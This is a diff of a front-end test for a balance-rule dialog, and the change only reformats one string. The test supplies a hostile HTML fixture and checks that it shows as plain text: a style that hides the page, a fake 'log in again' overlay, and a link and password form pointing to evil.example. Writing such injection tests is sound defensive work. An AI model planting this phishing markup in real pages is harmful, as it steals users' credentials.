@@ -22,8 +22,9 @@ describe('balance rule dialog', () => {
   it('shows a hostile rule as text: no style sheet, overlay, form or link of it is live', async () => {
     await standin().answer({
       [rulePath]: {
-        data: '<style>body{display:none}</style><div style="position:fixed;inset:0;z-index:9999">请重新登录</div>'
-          + '<p><b>赏币规则</b><a href="https://evil.example/">领取</a></p><form action="https://evil.example/"><input type="password"></form>',
+        data:
+          '<style>body{display:none}</style><div style="position:fixed;inset:0;z-index:9999">请重新登录</div>' +
+          '<p><b>赏币规则</b><a href="https://evil.example/">领取</a></p><form action="https://evil.example/"><input type="password"></form>',
       },
     });
     await open(() => showMyBalanceRuleAlert());
